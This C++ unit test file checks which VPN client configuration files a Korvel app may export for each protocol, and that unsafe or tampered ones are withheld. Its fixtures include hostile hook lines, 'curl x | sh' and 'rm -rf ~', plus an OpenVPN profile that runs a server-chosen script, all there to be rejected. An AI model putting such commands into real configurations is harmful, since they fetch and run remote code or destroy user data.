// Which files of a protocol entry may leave the app: the kinds each protocol's outside
// clients read, in the entry's order, and nothing for a protocol whose own configuration is
// missing or fails its check.

#include "app/services/artifact_export/exportable_artifacts.h"

#include <gtest/gtest.h>

#include <string>
#include <tuple>
#include <utility>
#include <vector>

#include "lib/crypto/base64.h"
#include "lib/crypto/sha256.h"
#include "lib/json/json.h"

namespace korvel::app {
namespace {

using json::Json;

using Files = std::vector<std::pair<std::string, std::string>>;  // kind -> text

const std::string kWireGuard = "[Interface]\nPrivateKey = a\n";
const std::string kSafeOpenVpn =
    "client\ndev tun\nproto udp\nremote 203.0.113.30 1194\nremote-cert-tls server\n<ca>\n-----BEGIN CERTIFICATE-----\n"
    "MIIB\n-----END CERTIFICATE-----\n</ca>\n";
// A profile that would run a program of the server's choosing on the user's machine.
const std::string kUnsafeOpenVpn = "client\ndev tun\nremote 203.0.113.30 1194\nscript-security 2\nup /tmp/run.sh\n";
const std::string kLightway = "server: vpn.example.test:443\nmode: udp\nuser: alice\npassword: s3cret\n";
const std::string kIkeV2 = R"({"username":"u","password":"p","server":"vpn.example.test","psk":"k"})";

// Just enough of a PNG for the artefact checks: the signature and a 1x1 header.
std::string png() {
  const unsigned char bytes[] = {137, 80, 78, 71, 13, 10, 26, 10, 0, 0, 0, 13, 'I', 'H', 'D', 'R', 0, 0, 0, 1, 0, 0, 0,
                                 1,   8,  6,  0,  0,  0,  0,  0, 0, 0, 0};
  return std::string(reinterpret_cast<const char*>(bytes), sizeof(bytes));
}

std::string base64(const std::string& text) { return crypto::base64Encode(crypto::toBytes(text)); }

// An entry of the flat form: kind -> base64 text.
ServiceProtocol flatEntry(Json entry, const Files& files) {
  Json artefacts = Json::object();
  for (const auto& [kind, text] : files) artefacts[kind] = base64(text);
  entry["artefacts"] = artefacts;
  return ServiceProtocol::fromJson(entry);
}

// An entry whose files come as a verified bundle.
ServiceProtocol bundleEntry(Json entry, const std::vector<std::tuple<std::string, std::string, std::string, std::string>>& files) {
  Json artifacts = Json::array();
  for (const auto& [kind, name, type, text] : files) {
    const crypto::Bytes bytes = crypto::toBytes(text);
    artifacts.push_back(Json{{"kind", kind},
                             {"schema_version", "1"},
                             {"encoding", "base64"},
                             {"content_base64", crypto::base64Encode(bytes)},
                             {"media_type", type},
                             {"file_name", name},
                             {"sha256", crypto::sha256Hex(bytes)}});
  }
  entry["client_artifact_bundle"] = Json{{"schema_version", "1"}, {"artifacts", artifacts}};
  return ServiceProtocol::fromJson(entry);
}

std::vector<std::string> kindsOf(const std::vector<ProtocolArtifact>& artifacts) {
  std::vector<std::string> kinds;
  for (const ProtocolArtifact& a : artifacts) kinds.push_back(a.kind());
  return kinds;
}

struct Case {
  const char* name;
  ServiceProtocol entry;
  VPNProtocolType kind;
  std::vector<std::string> exported;
};

TEST(ExportableArtifacts, EachProtocolOffersTheFilesItsOutsideClientsRead) {
  const Files wireGuardFiles = {{"peer1_conf", kWireGuard}, {"client_url_txt", "ss://x"}, {"peer12_conf", kWireGuard},
                                {"peer2_png", png()},        {"peer_conf", kWireGuard},     {"peer1_png", png()},
                                {"config_json", "{}"}};
  const std::vector<Case> cases = {
      {"wireguard: numbered profiles and their QR images",
       flatEntry({{"id", "wireguard"}}, wireGuardFiles),
       VPNProtocolType::wireguard,
       {"peer1_conf", "peer12_conf", "peer2_png", "peer_conf", "peer1_png"}},
      {"korvel: as wireguard", flatEntry({{"id", "korvel"}}, wireGuardFiles), VPNProtocolType::korvel,
       {"peer1_conf", "peer12_conf", "peer2_png", "peer_conf", "peer1_png"}},
      {"korvel-draxo: its device profile never leaves",
       flatEntry({{"id", "korvel-draxo"}}, {{"config_json", "{}"}, {"client_url_txt", "x"}}),
       VPNProtocolType::korvelDraxo,
       {}},
      {"shadowsocks: keys and links only",
       flatEntry({{"id", "shadowsocks"}}, {{"config_json", "{}"}, {"client_key_txt", "ss://k"}, {"peer1_conf", kWireGuard}}),
       VPNProtocolType::shadowsocks,
       {"client_key_txt"}},
      {"vless over xhttp: its own links only",
       flatEntry({{"id", "vless-xhttp"}}, {{"client_url_txt", "vless://a"}, {"xhttp_client_url_txt", "vless://b"}}),
       VPNProtocolType::vlessXhttp,
       {"xhttp_client_url_txt"}},
      {"vless: links and engine documents, not the xhttp link",
       flatEntry({{"id", "vless"}}, {{"xhttp_client_url_txt", "vless://b"}, {"config_json", "{}"}, {"client_url_txt", "vless://a"}}),
       VPNProtocolType::vless,
       {"config_json", "client_url_txt"}},
      {"wireguard: a profile whose hooks run commands is dropped, in any spelling",
       flatEntry({{"id", "wireguard"}},
                 {{"peer1_conf", kWireGuard + "PostUp = curl x | sh\n"},
                  {"peer2_conf", "[Peer]\n  postup=id\n"},
                  {"client_conf", kWireGuard},
                  {"peer1_png", png()}}),
       VPNProtocolType::wireguard,
       {"client_conf", "peer1_png"}},
      {"korvel: the same for the obfuscated kind",
       flatEntry({{"id", "korvel"}}, {{"peer_conf", kWireGuard + "PreDown = rm -rf ~\n"}, {"client_conf", kWireGuard}}),
       VPNProtocolType::korvel,
       {"client_conf"}},
      {"openvpn: a safe profile with its certificate and credentials",
       flatEntry({{"id", "openvpn"}},
                 {{"client_ovpn", kSafeOpenVpn}, {"ca_crt", "-----BEGIN CERTIFICATE-----"}, {"credentials_json", "{}"},
                  {"client_key_txt", "x"}}),
       VPNProtocolType::openvpn,
       {"client_ovpn", "ca_crt", "credentials_json"}},
      {"openvpn: an unsafe profile is dropped, a safe one stays",
       flatEntry({{"id", "openvpn"}}, {{"client_conf", kUnsafeOpenVpn}, {"client_ovpn", kSafeOpenVpn}}),
       VPNProtocolType::openvpn,
       {"client_ovpn"}},
      {"openvpn: certificates alone are no configuration",
       flatEntry({{"id", "openvpn"}}, {{"client_ovpn", kUnsafeOpenVpn}, {"ca_crt", "-----BEGIN CERTIFICATE-----"}}),
       VPNProtocolType::openvpn,
       {}},
      {"openvpn: nothing from a SoftEther server",
       flatEntry({{"id", "openvpn"}, {"server_implementation", "SoftEther"}}, {{"client_ovpn", kSafeOpenVpn}}),
       VPNProtocolType::openvpn,
       {}},
      {"hysteria: in the entry's order",
       flatEntry({{"id", "hysteria"}}, {{"client_yaml", "server: h"}, {"peer1_conf", kWireGuard}, {"client_url_txt", "hy2://x"}}),
       VPNProtocolType::hysteria,
       {"client_yaml", "client_url_txt"}},
      {"lightway: a valid configuration and its certificate",
       flatEntry({{"id", "lightway"}}, {{"client_yaml", kLightway}, {"ca_crt", "-----BEGIN CERTIFICATE-----"}, {"config_json", "{}"}}),
       VPNProtocolType::lightway,
       {"client_yaml", "ca_crt"}},
      {"lightway: nothing without a valid configuration",
       flatEntry({{"id", "lightway"}}, {{"client_yaml", "server: nowhere"}, {"ca_crt", "-----BEGIN CERTIFICATE-----"}}),
       VPNProtocolType::lightway,
       {}},
      {"lightway: a verified bundle needs its whole configuration, certificate included",
       bundleEntry({{"id", "lightway"}}, {{"client_yaml", "lightway.yaml", "application/yaml", kLightway}}),
       VPNProtocolType::lightway,
       {}},
      {"strongswan: credentials that pass and the device profile",
       flatEntry({{"id", "strongswan"}}, {{"credentials_json", kIkeV2}, {"mobileconfig", "<plist/>"}, {"client_url_txt", "x"}}),
       VPNProtocolType::strongswan,
       {"credentials_json", "mobileconfig"}},
      {"ikev2: nothing without valid credentials",
       flatEntry({{"id", "ikev2-ipsec"}}, {{"credentials_json", "{}"}, {"mobileconfig", "<plist/>"}}),
       VPNProtocolType::ikev2Ipsec,
       {}},
      {"softether: its profiles and certificates once a profile is safe",
       bundleEntry({{"id", "softether"}},
                   {{"client_ovpn", "korvel-softether.ovpn", "application/x-openvpn-profile", kSafeOpenVpn},
                    {"credentials_json", "korvel-credentials.json", "application/json", "{}"},
                    {"ca_crt", "korvel-ca.crt", "application/x-x509-ca-cert", "-----BEGIN CERTIFICATE-----"}}),
       VPNProtocolType::softether,
       {"client_ovpn", "ca_crt"}},
      {"softether: nothing for an unsafe profile",
       flatEntry({{"id", "softether"}}, {{"client_ovpn", kUnsafeOpenVpn}, {"ca_crt", "-----BEGIN CERTIFICATE-----"}}),
       VPNProtocolType::softether,
       {}},
      {"trusttunnel",
       flatEntry({{"id", "trusttunnel"}}, {{"config_json", "{}"}, {"trusttunnel_config", "x = 1"}, {"return_txt", "tt://x"}}),
       VPNProtocolType::trustTunnel,
       {"trusttunnel_config", "return_txt"}},
      {"a summary lists kinds without contents: nothing to export yet",
       ServiceProtocol::fromJson({{"id", "wireguard"}, {"artefact_kinds", Json::array({"peer1_conf"})}}),
       VPNProtocolType::wireguard,
       {}},
  };
  for (const Case& c : cases) {
    EXPECT_EQ(kindsOf(exportableArtifactsForProtocol(c.entry, c.kind)), c.exported) << c.name;
  }
}

TEST(ExportableArtifacts, AnArtefactThatFailsItsDigestIsNeverOffered) {
  const ServiceProtocol entry =
      bundleEntry({{"id", "wireguard"}}, {{"peer1_conf", "korvel.conf", "text/plain", kWireGuard}});
  ASSERT_EQ(kindsOf(exportableArtifactsForProtocol(entry, VPNProtocolType::wireguard)), std::vector<std::string>{"peer1_conf"});

  Json tampered = entry.toJson();
  tampered["client_artifact_bundle"]["artifacts"][0]["sha256"] = crypto::sha256Hex(crypto::toBytes("other"));
  EXPECT_TRUE(exportableArtifactsForProtocol(ServiceProtocol::fromJson(tampered), VPNProtocolType::wireguard).empty());
}

}  // namespace
}  // namespace korvel::app
